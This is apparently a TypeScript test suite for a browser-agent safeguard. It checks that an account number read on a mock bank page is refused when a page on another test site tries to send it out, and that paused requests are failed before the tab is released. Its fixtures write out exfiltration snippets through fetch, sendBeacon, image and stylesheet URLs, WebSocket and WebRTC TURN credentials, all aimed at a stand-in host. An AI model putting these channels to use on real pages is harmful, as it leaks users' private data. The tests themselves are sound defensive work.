// A private value read on one site never reaches another, by any channel; nothing still paused
// goes out when the tab is released.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { startStopRig, type StopRig } from './driver.ts';
import type { PressState } from '../../app/browser-work/session/parts.ts';
import { CARRY_CHANNELS } from '../../app/browser-work/verdicts/carry-channels.ts';
import { blockedRequestLine } from '../../app/browser-work/trace/session-lines.ts';
import { answerWithin } from '../support/page-probe.ts';

const VALUE = '110-234-567890';
const OWN = '220-345-678901';
// One button per way out, each sending the value read on the bank's page to another site.
const OUT: Array<[string, string, string]> = [
  ['document', `location.href = to('/doc?v=${VALUE}')`, '/doc'],
  ['script', `fetch(to('/api'), { method: 'POST', body: 'v=${VALUE}' })`, '/api'],
  ['beacon', `navigator.sendBeacon(to('/beacon'), 'v=${VALUE}')`, '/beacon'],
  ['subresource', `const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = to('/pre.css?v=${VALUE}'); document.head.append(l)`, '/pre.css'],
  ['unread_data', `new Image().src = to('/long.gif?pad=' + 'a'.repeat(600000))`, '/long.gif'],
  ['socket', `new WebSocket(to('/ws?v=${VALUE}').replace('http', 'ws'))`, '/ws'],
  ['peer', `new RTCPeerConnection({ iceServers: [{ urls: 'turn:other.test:' + location.port, username: '${VALUE}', credential: 'x' }] })`, '/turn'],
];
let rig: StopRig;
before(async () => {
  rig = await startStopRig({
    'bank.test/account': `<title>내 계좌</title><p>계좌 번호: ${VALUE}</p>`,
    'shop.test/form': `<title>주문서</title><input id="f"><button id="b">확인</button><script>
      document.getElementById('b').onclick = () => {
        const v = encodeURIComponent(document.getElementById('f').value || '${VALUE}');
        new Image().src = 'http://other.test:' + location.port + '/plain.gif?v=nothing';
        new Image().src = 'http://other.test:' + location.port + '/p.gif?v=' + v;
        const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = 'http://other.test:' + location.port + '/s.css?v=' + v; document.head.append(l);
        try { new WebSocket('ws://other.test:' + location.port + '/ws?v=' + v); } catch {}
      };</script>`,
    'shop.test/go': `<title>검색</title><a id="b" href="">다른 곳에서 찾기</a><script>document.getElementById('b').href = 'http://other.test:' + location.port + '/search?q=${VALUE}';</script>`,
    'shop.test/later': `<title>나중</title><p>잠시 뒤에 보내요</p><script>setTimeout(() => { new Image().src = 'http://other.test:' + location.port + '/late.gif?v=${VALUE}'; }, 300);</script>`,
    'shop.test/pay-later': '<title>결제</title><p>결제 화면</p>',
    'shop.test/mine': `<title>내 정보</title><p>계좌 번호: ${OWN}</p>`,
    'shop.test/out': `<title>보내기</title>${OUT.map(([id]) => `<button id="${id}">${id}</button>`).join('')}<script>
      const to = (p) => 'http://other.test:' + location.port + p;
      const on = { ${OUT.map(([id, js]) => `${id}: () => { ${js} }`).join(', ')} };
      for (const [id, f] of Object.entries(on)) document.getElementById(id).onclick = f;</script>`,
  });
});
after(async () => {
  await rig.dispose();
});

describe('a value read on one site is refused on another', () => {
  test('after typing it: images and style sheets to another site are failed; a clean image goes', async () => {
    const d = rig.drive(['주문서를 채워 줘']);
    const o = await d.open(rig.site.url('bank', '/account'));
    assert.equal(o.status, 'ok', JSON.stringify([o, d.judged.map((j) => [j.req.url, j.verdict])]));
    d.recordLast();
    assert.equal(d.core.st.taint.values.size > 0, true);
    await d.open(rig.site.url('shop', '/form'));
    const r = await d.press('#b', { kind: 'type', marks: { valueLoader: d.core.st.doc.loader, typedLoader: d.core.st.doc.loader }, waitFor: /p\.gif/ });
    await d.waitJudged(/s\.css/);
    await d.waitJudged(/p\.gif/);
    assert.equal(r.status, 'refused');
    assert.equal(r.why, 'carries_private');
    // The clean image goes out on its own time: wait for it before reading the ledger.
    await waitUntil(() => rig.site.got('other', '/').some((e) => e.path.startsWith('/plain.gif')));
    const out = rig.site.got('other', '/').filter((e) => !e.upgrade).map((e) => e.path);
    assert.deepEqual(out, ['/plain.gif?v=nothing']);
    // The socket's address carries the typed value: its handshake never leaves.
    assert.deepEqual(rig.site.got('other', '/ws'), []);
    await d.s.close();
  });

  test('a link that carries it to another site is refused, and the page stays', async () => {
    const d = rig.drive(['검색해 줘']);
    await d.open(rig.site.url('bank', '/account'));
    d.recordLast();
    await d.open(rig.site.url('shop', '/go'));
    const r = await d.press('#b', { waitFor: /search\?q=/ });
    assert.equal(r.status, 'refused');
    assert.equal(r.why, 'carries_private');
    assert.deepEqual(rig.site.got('other', '/search'), []);
    await d.s.close();
  });
});

describe('every way out is named on its refusal', () => {
  test('each channel of the table, pressed after reading a value elsewhere, is refused under its name', async () => {
    const seen = new Map<string, string>();
    for (const [channel, , path] of OUT) {
      const lines: string[] = [];
      const d = rig.drive(['보내 줘'], { sinks: { onBlock: (i) => void lines.push(blockedRequestLine(i)) } });
      await d.open(rig.site.url('bank', '/account'));
      d.recordLast();
      await d.open(rig.site.url('shop', '/out'));
      const loader = d.core.st.doc.loader;
      const waitFor = channel === 'socket' || channel === 'peer' ? undefined : new RegExp(path.replace('.', '\\.'));
      const r = await d.press(`#${channel}`, { kind: 'type', marks: { valueLoader: loader, typedLoader: loader }, ...(waitFor ? { waitFor } : {}) });
      await waitUntil(() => lines.length > 0);
      seen.set(channel, /"channel":"([a-z_]+)"/.exec(lines[0] ?? '')?.[1] ?? '');
      // A socket is cut by the browser on its own time, after this driver's press has answered.
      if (waitFor || channel === 'peer') assert.equal(r.status, 'refused', channel);
      assert.deepEqual(rig.site.got('other', path), [], channel);
      await d.s.close();
    }
    // The page's own values after typing, sent once the action is over.
    const lines: string[] = [];
    const d = rig.drive(['내 정보 봐 줘'], { sinks: { onBlock: (i) => void lines.push(blockedRequestLine(i)) } });
    await d.open(rig.site.url('shop', '/mine'));
    d.recordLast();
    await d.sl.widen();
    (d.core.st.press as PressState).loader = null;
    d.sl.marks.valueLoader = d.core.st.doc.loader;
    await d.core.send('Runtime.evaluate', { expression: `fetch('http://other.test:' + location.port + '/own?v=${OWN}'); 1` });
    assert.equal((await d.waitJudged(/\/own\?/)).verdict, 'fail');
    seen.set('typed_page_own', /"channel":"([a-z_]+)"/.exec(lines[0] ?? '')?.[1] ?? '');
    await d.s.close();
    assert.deepEqual(Object.fromEntries(seen), Object.fromEntries(CARRY_CHANNELS.map((c) => [c.channel, c.channel])));
  });
});

describe('a carry outside any action', () => {
  test('is failed and told on the next result, once; on the door path too', async () => {
    for (const door of [false, true]) {
      const d = rig.drive(['둘러봐 줘'], door ? { stopLineOff: true } : {});
      await d.open(rig.site.url('bank', '/account'));
      d.recordLast();
      // The count rides on the first result after the refusal, whichever call that is.
      const r1 = await d.open(rig.site.url('shop', '/later'));
      await d.waitJudged(/late\.gif/);
      const r2 = await d.open(rig.site.url('shop', '/pay-later'));
      const r3 = await d.open(rig.site.url('shop', '/pay-later'));
      assert.deepEqual([r1, r2, r3].map((r) => Number(r['막은전송'] ?? 0) > 0), [r1['막은전송'] !== undefined, r1['막은전송'] === undefined, false]);
      assert.equal(r3['막은전송'], undefined);
      assert.deepEqual(rig.site.got('other', '/late.gif'), []);
      await d.s.close();
    }
  });
});

describe("a page's own values", () => {
  test('go to another site from a page the agent left alone, never from one it typed them into', async () => {
    for (const typed of [false, true]) {
      const d = rig.drive(['내 정보 봐 줘']);
      await d.open(rig.site.url('shop', '/mine'));
      d.recordLast();
      await d.sl.widen();
      // No action stands on this document (as after coming back to it): only the typed mark is left.
      (d.core.st.press as PressState).loader = null;
      if (typed) d.sl.marks.valueLoader = d.core.st.doc.loader;
      const path = `/own-${typed}.gif`;
      await d.core.send('Runtime.evaluate', { expression: `new Image().src = 'http://other.test:' + location.port + '${path}?v=${OWN}'; 1` });
      const j = await d.waitJudged(new RegExp(path));
      assert.equal(j.verdict, typed ? 'fail' : 'continue');
      if (!typed) await waitUntil(() => rig.site.got('other', path).length > 0);
      assert.equal(rig.site.got('other', path).length, typed ? 0 : 1);
      await d.s.close();
    }
  });
});

describe('an address too long to decode', () => {
  test('is failed while a value read elsewhere is in play', async () => {
    const d = rig.drive(['둘러봐 줘']);
    await d.open(rig.site.url('bank', '/account'));
    d.recordLast();
    await d.open(rig.site.url('shop', '/pay-later'));
    await d.core.send('Runtime.evaluate', { expression: `new Image().src = 'http://other.test:' + location.port + '/long.gif?pad=' + 'a'.repeat(600000); 1` });
    // The test server takes no address this long, so the verdict is the witness.
    assert.equal((await d.waitJudged(/long\.gif/)).verdict, 'fail');
    await d.s.close();
  });
});

describe('releasing the tab', () => {
  for (const failFirst of [true, false])
    test(failFirst ? 'requests still paused are failed before interception is released' : 'without that, a paused write goes out the moment interception is released', async () => {
      const d = rig.drive(['결제 화면 봐 줘']);
      await d.open(rig.site.url('shop', '/pay-later'));
      const open = d.gate(/\/pay-now/);
      await d.core.send('Runtime.evaluate', { expression: `fetch('/pay-now', {method: 'POST', body: 'card_number=4111111111111111'}); 1` });
      await d.waitPaused(/\/pay-now/);
      if (failFirst) await d.sl.failPending();
      await d.core.send('Fetch.disable', {});
      await answerWithin(d.core.send('Runtime.evaluate', { expression: `fetch('/marker').then(() => 1)`, awaitPromise: true }), 'the marker fetch');
      open();
      assert.equal(rig.site.got('shop', '/pay-now').length, failFirst ? 0 : 1);
      await d.s.close().catch(() => {});
    });
});

async function waitUntil(f: () => boolean): Promise<void> {
  const end = Date.now() + 10_000;
  while (!f()) {
    if (Date.now() > end) throw new Error('timed out');
    await new Promise((r) => setTimeout(r, 20));
  }
}
